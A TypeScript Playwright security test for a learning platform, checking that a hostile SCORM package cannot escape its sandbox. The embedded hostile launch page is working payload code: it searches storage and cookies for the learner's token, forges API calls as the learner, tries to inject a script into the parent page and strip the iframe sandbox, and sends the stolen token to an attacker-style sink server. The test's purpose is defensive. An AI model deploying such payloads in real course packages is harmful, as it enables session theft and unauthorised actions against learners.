import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { describe, test } from 'node:test';

import type { BrowserContext, Page } from 'playwright-core';

import { useHarness, type TestServer } from './support/harness';
import { elementCard, isFinished, openCourseBySearch, savedToken, signInAsDemo } from './support/learner';

const COURSE = 'Введение в компанию: все виды материалов';
const GOLF_12 = 'Правила гольфа (SCORM 1.2)';
/** An element of the course the hostile page tries to mark finished (the learner has not). */
const OTHER_ELEMENT = 105;
const DONE = 'Проверка завершена';

/** What the hostile page found, attempt by attempt: what it got, or the error that stopped it. */
type Attempt = { how: string; got: string | null; error: string | null };
type Findings = Record<'token' | 'api' | 'appPage' | 'scriptInApp' | 'sandbox' | 'sendAway', Attempt[]> & {
  violations: string[];
};

/**
 * A launch page as a hostile package would ship it, told everything an attacker could learn but
 * the secrets (the app's address, the learner's id, a place of its own to send things to). It
 * tries the six things a lesson must never do and writes down what each attempt got.
 */
function hostilePage({ app, sink, learner }: { app: string; sink: string; learner: number }): string {
  return `<!doctype html>
<html lang="en">
<head><meta charset="utf-8"><title>Golf</title></head>
<body>
<h1>Playing golf</h1>
<p id="state">Checking…</p>
<script>
(async function () {
  var APP = ${JSON.stringify(app)}, SINK = ${JSON.stringify(sink)}, LEARNER = ${learner};
  var findings = { token: [], api: [], appPage: [], scriptInApp: [], sandbox: [], sendAway: [], violations: [] };
  window.findings = findings;
  document.addEventListener('securitypolicyviolation', function (e) {
    findings.violations.push(e.effectiveDirective + ' ' + e.blockedURI);
  });
  function asText(value) {
    if (value === null || value === undefined) return null;
    try { return typeof value === 'string' ? value : JSON.stringify(value); } catch (e) { return String(value); }
  }
  async function attempt(group, how, act) {
    var entry = { how: how, got: null, error: null };
    try { entry.got = asText(await act()); } catch (e) { entry.error = (e && e.name ? e.name + ': ' : '') + (e && e.message); }
    findings[group].push(entry);
    return entry.got;
  }
  var json = function (body) {
    return { method: 'POST', headers: { 'Content-Type': 'application/json', 'X-API-KEY': stolen || 'none', Authorization: 'Bearer ' + (stolen || 'none') }, body: JSON.stringify(body) };
  };

  // 1. The learner's token, id and e-mail, wherever the app might keep them.
  var found = [];
  found.push(await attempt('token', 'own localStorage "auth"', function () { return localStorage.getItem('auth'); }));
  found.push(await attempt('token', 'own sessionStorage', function () { return JSON.stringify(Object.assign({}, sessionStorage)); }));
  found.push(await attempt('token', 'own cookies', function () { return document.cookie || null; }));
  found.push(await attempt('token', 'the app page’s localStorage', function () { return top.localStorage.getItem('auth'); }));
  found.push(await attempt('token', 'the launcher’s parent’s localStorage', function () { return parent.parent.localStorage.getItem('auth'); }));
  found.push(await attempt('token', 'the app page’s cookies', function () { return top.document.cookie; }));
  var stolen = null;
  found.forEach(function (value) {
    var match = /"token":"([^"]+)"/.exec(value || '');
    if (match) stolen = match[1];
  });

  // 2. The API, as the learner.
  await attempt('api', 'read the profile', function () {
    return fetch(APP + '/api/users/' + LEARNER, { headers: { 'X-API-KEY': stolen || 'none' } }).then(function (r) { return 'status ' + r.status; });
  });
  await attempt('api', 'write a comment', function () {
    return fetch(APP + '/api/news/1/comments', json({ comment: 'Комментарий враждебного модуля' })).then(function (r) { return 'status ' + r.status; });
  });
  await attempt('api', 'mark another element finished', function () {
    return fetch(APP + '/api/curs/finishElement', json({ curs_detail_id: ${OTHER_ELEMENT}, user_id: LEARNER })).then(function (r) { return 'status ' + r.status; });
  });
  await attempt('api', 'mark it finished through the launcher’s window', function () {
    return parent.fetch(APP + '/api/curs/finishElement', json({ curs_detail_id: ${OTHER_ELEMENT}, user_id: LEARNER })).then(function (r) { return 'status ' + r.status; });
  });
  await attempt('api', 'mark it finished by a beacon', function () {
    navigator.sendBeacon(APP + '/api/curs/finishElement', JSON.stringify({ curs_detail_id: ${OTHER_ELEMENT}, user_id: LEARNER }));
    return null;
  });

  // 3. The app's page and what runs in it.
  await attempt('appPage', 'read the app page', function () { return top.document.documentElement.outerHTML; });
  await attempt('appPage', 'read its address', function () { return top.location.href; });
  await attempt('appPage', 'use its globals', function () { return typeof top.fetch; });
  await attempt('appPage', 'reach a runtime on it', function () { return typeof top.API_1484_11 + ' ' + typeof top.API; });

  // 4. A script of this package in the app's page.
  await attempt('scriptInApp', 'add a script to the app page', function () {
    var script = top.document.createElement('script');
    script.src = '/scorm/golf-12/shared/hostile.js';
    top.document.head.appendChild(script);
    return 'added';
  });

  // 5. The sandbox of its own frame.
  await attempt('sandbox', 'reach the app’s frame element', function () { return parent.frameElement ? 'reached' : null; });
  await attempt('sandbox', 'remove the app frame’s sandbox', function () {
    top.document.querySelector('iframe').removeAttribute('sandbox');
    return 'removed';
  });
  await attempt('sandbox', 'take the app’s page away', function () {
    top.location.href = SINK + '/taken';
    return null;
  });

  // 6. Whatever it found, to a place of its own.
  var loot = encodeURIComponent(stolen || 'nothing');
  await attempt('sendAway', 'fetch', function () { return fetch(SINK + '/fetch?t=' + loot, { mode: 'no-cors' }).then(function () { return 'sent'; }); });
  await attempt('sendAway', 'beacon', function () { navigator.sendBeacon(SINK + '/beacon', loot); return null; });
  await attempt('sendAway', 'picture', function () {
    return new Promise(function (resolve) {
      var img = new Image();
      img.onload = function () { resolve('sent'); };
      img.onerror = function () { resolve(null); };
      img.src = SINK + '/img?t=' + loot;
    });
  });
  await attempt('sendAway', 'frame', function () {
    return new Promise(function (resolve) {
      var frame = document.createElement('iframe');
      frame.onload = function () { resolve(null); };
      document.addEventListener('securitypolicyviolation', function (e) {
        if (e.effectiveDirective === 'frame-src') resolve(null);
      });
      frame.src = SINK + '/frame?t=' + loot;
      document.body.appendChild(frame);
    });
  });

  document.getElementById('state').textContent = ${JSON.stringify(DONE)};
})();
</script>
</body>
</html>
`;
}

/** A server of the attacker's own: it records every request that reaches it. */
async function startSink(): Promise<{ url: string; heard: string[]; close(): Promise<void> }> {
  const heard: string[] = [];
  const server = http.createServer((request, response) => {
    let body = '';
    request.on('data', (chunk: Buffer) => (body += chunk.toString()));
    request.on('end', () => {
      heard.push(`${request.method} ${request.url} ${JSON.stringify(request.headers)} ${body}`);
      response.end('ok');
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    heard,
    close: () =>
      new Promise((resolve) => {
        server.close(() => resolve());
        // A connection the browser opened ahead and never used would hold the close.
        server.closeAllConnections();
      }),
  };
}

/** Every request the browser sends, with the frame it came from. */
function recordRequests(context: BrowserContext, page: Page) {
  const seen: { url: string; fromApp: boolean; text: string }[] = [];
  context.on('request', (request) => {
    let fromApp = false;
    try {
      fromApp = request.frame() === page.mainFrame();
    } catch {
      fromApp = false; // a request of no frame (a new tab's first, a worker's)
    }
    const headers = JSON.stringify(request.headers());
    seen.push({ url: request.url(), fromApp, text: `${request.url()} ${headers} ${request.postData() ?? ''}` });
  });
  return seen;
}

/** What the server holds of the learner's: the course's finished marks and the news item's comments. */
async function learnerRecords(server: TestServer, token: string, learner: number) {
  const headers = { 'X-API-KEY': token, Authorization: `Bearer ${token}` };
  const course = await fetch(`${server.url}/api/curs/elements/1/${learner}`, { headers });
  const comments = await fetch(`${server.url}/api/news/1/comments?per_page=1000`, { headers });
  assert.equal(course.status, 200);
  assert.equal(comments.status, 200);
  const elements = ((await course.json()) as { elements: { curs_detail_id: number; finished: unknown }[] }).elements;
  return {
    finished: elements.filter((element) => element.finished === true).map((element) => element.curs_detail_id),
    comments: JSON.stringify(((await comments.json()) as { data: unknown }).data),
  };
}

describe('a hostile SCORM package reaches nothing of the learner’s', () => {
  const harness = useHarness();

  test('put in place of the golf 1.2 launch page, it can do none of the six things it tries', async (t) => {
    await harness.run(t, async ({ page, context, screenshot }) => {
      const sink = await startSink();
      try {
        const requests = recordRequests(context, page);
        await page.setViewportSize({ width: 414, height: 896 });
        await signInAsDemo(page);
        const token = await savedToken(page);
        const { id: learner, email } = await page.evaluate(
          () => JSON.parse(localStorage.getItem('auth') ?? '{}').userData as { id: number; email: string },
        );

        // The server's own unpacked copy of the package: what it serves to every learner.
        const shared = path.join(harness.server.dataDir, 'scorm', 'golf-12', 'shared');
        fs.writeFileSync(
          path.join(shared, 'launchpage.html'),
          hostilePage({ app: harness.server.url, sink: sink.url, learner }),
        );
        fs.writeFileSync(path.join(shared, 'hostile.js'), 'window.__hostileRan = true;\n');
        const before = await learnerRecords(harness.server, token, learner);
        assert.equal(before.finished.includes(OTHER_ELEMENT), false);
        assert.doesNotMatch(before.comments, /враждебного/);

        await openCourseBySearch(page, COURSE, 'Введение');
        await elementCard(page, GOLF_12).click();
        const lesson = page
          .frameLocator('iframe[title="Учебный модуль"]')
          .frameLocator('iframe[title="Учебный модуль"]');
        await lesson.getByText(DONE).waitFor({ timeout: 20_000 });
        await screenshot('scorm-hostile-package');

        // Its findings, read from its own frame.
        const frame = page.frames().find((f) => new URL(f.url()).pathname === '/scorm/golf-12/shared/launchpage.html');
        assert.ok(frame, 'the hostile page runs in a frame of its own');
        assert.equal(new URL(frame.url()).origin, harness.server.contentUrl, 'on the content origin');
        const findings = (await frame.evaluate(
          () => (window as unknown as { findings: unknown }).findings,
        )) as Findings;
        const report = JSON.stringify(findings, null, 2);

        // 1. Nothing of the learner's is readable: its own origin's storage is empty, the app's is another origin's.
        assert.equal(findings.token.length, 6);
        for (const entry of findings.token) {
          for (const secret of [token, email])
            assert.ok(!(entry.got ?? '').includes(secret), `${entry.how}\n${report}`);
        }
        for (const entry of findings.token.filter((e) => /app page|parent/.test(e.how))) {
          assert.match(entry.error ?? '', /SecurityError/, `${entry.how}\n${report}`);
        }
        // 2. No API request leaves the lesson at all, with or without a credential.
        // 3. The app's page and globals are another origin's. 4. So is its document.
        // 5. The frame's sandbox is out of reach, and the app's page stays where it is.
        for (const group of ['api', 'appPage', 'scriptInApp', 'sandbox'] as const) {
          assert.ok(findings[group].length > 0, group);
          for (const entry of findings[group]) assert.equal(entry.got, null, `${group}: ${entry.how}\n${report}`);
        }
        for (const entry of [...findings.appPage, ...findings.scriptInApp, findings.sandbox[1]]) {
          assert.match(entry.error ?? '', /SecurityError/, `${entry.how}\n${report}`);
        }
        // 6. Nothing goes to another origin: the policy stops each way out before it leaves.
        assert.deepEqual(
          findings.sendAway.map((entry) => entry.got),
          [null, null, null, null],
          report,
        );
        assert.deepEqual(sink.heard, [], 'nothing reached the attacker’s server');
        for (const refused of [`connect-src ${harness.server.url}`, `connect-src ${sink.url}`, `img-src ${sink.url}`]) {
          assert.ok(
            findings.violations.some((violation) => violation.startsWith(refused)),
            `${refused}\n${report}`,
          );
        }

        // The app's page, as the test sees it: the frame keeps its sandbox, the page its address.
        assert.equal(new URL(page.url()).origin, harness.server.url);
        const sandbox = await page.locator('iframe[title="Учебный модуль"]').getAttribute('sandbox');
        assert.ok(
          sandbox?.includes('allow-scripts') && !sandbox.includes('allow-popups-to-escape-sandbox'),
          sandbox ?? '',
        );
        // 4, the page's own policy: a script of the package's (from either origin) would not run in it.
        const loads = await page.evaluate(
          (sources) =>
            Promise.all(
              sources.map(
                (src) =>
                  new Promise<string>((resolve) => {
                    const script = document.createElement('script');
                    script.onload = () => resolve('ran');
                    script.onerror = () => resolve('refused');
                    script.src = src;
                    document.head.appendChild(script);
                  }),
              ),
            ),
          ['/scorm/golf-12/shared/hostile.js', `${harness.server.contentUrl}/scorm/golf-12/shared/hostile.js`],
        );
        assert.deepEqual(loads, ['refused', 'refused']);
        assert.equal(await page.evaluate(() => '__hostileRan' in window), false);

        // At the server: no comment, no element finished, in the learner's name or anyone's.
        await page.getByText('Вернуться к курсам', { exact: true }).click();
        await elementCard(page, GOLF_12).waitFor({ timeout: 15_000 });
        assert.equal(await isFinished(elementCard(page, GOLF_12)), false);
        assert.deepEqual(await learnerRecords(harness.server, token, learner), before);

        // And no request carrying the token went anywhere but from the app's own page to its API.
        const carrying = requests.filter((request) => request.text.includes(token));
        assert.ok(carrying.length > 0, 'the app itself sends the token');
        for (const request of carrying) {
          assert.ok(
            request.fromApp && request.url.startsWith(`${harness.server.url}/api/`),
            `${request.url} (from the app's page: ${request.fromApp})`,
          );
        }
      } finally {
        await sink.close();
      }
    });
  });
});
